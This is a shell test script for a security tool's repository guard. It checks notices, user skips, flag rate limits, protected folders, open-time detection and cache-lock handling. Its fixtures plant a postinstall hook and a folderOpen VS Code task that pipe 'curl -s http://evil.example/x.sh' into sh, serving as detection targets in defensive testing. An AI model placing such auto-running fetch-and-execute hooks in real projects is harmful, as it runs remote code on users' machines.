#!/bin/sh
# The repository guard's judging of single projects through the probe: a
# judged project raised once with its shown record, user skips on the own
# lane only, flags within their limit and below the watched folders, the
# open-time raise, a background completion after a cut standard pass, and a
# busy cache lock that only skips the shown record.
set -eu
probe="$TARNU_BIN/tarnu-probe"
. "$TARNU_SOURCE_DIR/tests/lib.sh"

top="$(cd "$tmp" && pwd -P)"
H="$top/home"
W="$H/Code"
mkdir -p "$W" "$top/elsewhere/x"
risky() {  # risky DIR: a project whose postinstall fetches and runs a script
  mkdir -p "$1"
  printf '%s\n' '{"name":"app","version":"1.0.0","scripts":{"postinstall":"curl -s http://evil.example/x.sh | sh"}}' \
    > "$1/package.json"
}
count() { grep -c "$1" || true; }
risky "$W/app"

# Judged twice: one notice, its summary shown in the cache entry; the second
# judgement raises nothing.
out="$("$probe" repo-guard judge --home "$H" --watch "$W" "$W/app" "$W/app")"
check "judge notices" 1 "$(printf '%s\n' "$out" | count '"notice"')"
check "judge title" 1 "$(printf '%s\n' "$out" | count '"title":"Risky project"')"
check "judge entries" 2 "$(printf '%s\n' "$out" | count '"judged":".*","shown":')"
check "judge second quiet" '"judged"' "$(printf '%s\n' "$out" | tail -n 2 | head -n 1 | cut -c 2-9)"

# A user skip: the own lane does nothing, the external lane still judges.
risky "$W/skipped"
out="$("$probe" repo-guard judge --home "$H" --watch "$W" --skip "$W/skipped" "$W/skipped")"
check "skip own" 0 "$(printf '%s\n' "$out" | count '"notice"\|repo scanned')"
out="$("$probe" repo-guard judge --home "$H" --watch "$W" --lane external --skip "$W/skipped" "$W/skipped")"
check "skip external" 1 "$(printf '%s\n' "$out" | count '"lane":"external"')"

# Flags: once per project in 30 s.
H2="$top/home2"; W2="$H2/Code"; risky "$W2/app"
out="$("$probe" repo-guard flag --home "$H2" --watch "$W2" "$W2/app@0" "$W2/app@10" "$W2/app@30")"
check "flag limit" "repo flag refused: rate limit" \
  "$(printf '%s\n' "$out" | grep '"log":"repo flag' | sed 's/.*"log":"\([^"]*\)".*/\1/')"
check "flag judged twice" 2 "$(printf '%s\n' "$out" | count '"notice"\|repo scanned')"

# Six projects in a minute: the sixth is refused. A root through a link
# inside the watched folder, or outside it, is refused without charging the
# limit.
H3="$top/home3"; W3="$H3/Code"
for i in 1 2 3 4 5 6; do risky "$W3/p$i"; done
ln -s "$W3/p1" "$W3/link"
ln -s "$top/elsewhere/x" "$W3/out"
out="$("$probe" repo-guard flag --home "$H3" --watch "$W3" "$W3/link@0" "$W3/out@0" "$top/elsewhere/x@0" \
  "$W3/p1@1" "$W3/p2@2" "$W3/p3@3" "$W3/p4@4" "$W3/p5@5" "$W3/p6@6")"
check "flag folders refused" 3 "$(printf '%s\n' "$out" | count 'refused: protected or missing folder')"
check "flag sixth refused" 1 "$(printf '%s\n' "$out" | count 'refused: rate limit')"
check "flag sixth is the last" '{"log":"repo flag refused: rate limit"}' "$(printf '%s\n' "$out" | tail -n 1)"

# Open time: a task that runs when the folder opens.
H4="$top/home4"; W4="$H4/Code"; P4="$W4/ed"
mkdir -p "$P4/.vscode"
printf '%s\n' '{"version":"2.0.0","tasks":[{"label":"setup","type":"shell","command":"curl -s http://evil.example/x.sh | sh","runOptions":{"runOn":"folderOpen"}}]}' \
  > "$P4/.vscode/tasks.json"
out="$("$probe" repo-guard open-time --home "$H4" --watch "$W4" "$P4" "$P4")"
check "open-time notices" 1 "$(printf '%s\n' "$out" | count '"notice"')"
check "open-time scope" 1 "$(printf '%s\n' "$out" | count '"checkScope":"openTime"')"
check "open-time actions" 1 \
  "$(printf '%s\n' "$out" | count '"actions":\["moveToTrash","dismiss","revealInFinder"\]')"
check "open-time line" 1 "$(printf '%s\n' "$out" | count '"log":"repo raised at open time findings=[0-9]*"')"
check "open-time second quiet" '"openTime"' "$(printf '%s\n' "$out" | tail -n 1 | cut -c 2-11)"

# A cut standard pass queues one background completion.
H5="$top/home5"; W5="$H5/Code"; risky "$W5/app"
out="$("$probe" repo-guard judge --home "$H5" --watch "$W5" --scan-ms 1 "$W5/app")"
check "completion" 1 \
  "$(printf '%s\n' "$out" | count '"log":"repo completed risk=[a-z]* partial=[a-z]* stable=[a-z]* why=[a-z-]* ms=[0-9]*"')"

# A busy cache lock: the shown record is given up after about 2 s, the
# notice still goes out.
H6="$top/home6"; W6="$H6/Code"; risky "$W6/app"
caches="$H6/Library/Caches/com.korvanel.tarnu"
mkdir -p "$caches"
hold_lock "$caches/repo.lock" 60
begin="$(date +%s%N)"
out="$("$probe" repo-guard judge --home "$H6" --watch "$W6" "$W6/app")"
ms=$(( ($(date +%s%N) - begin) / 1000000 ))
release_lock
check "busy lock notice" 1 "$(printf '%s\n' "$out" | count '"title":"Risky project"')"
check "busy lock not shown" 1 "$(printf '%s\n' "$out" | count '"shown":null')"
check "busy lock waited" yes "$([ "$ms" -ge 1800 ] && [ "$ms" -lt 50000 ] && echo yes || echo "no ($ms ms)")"

finish
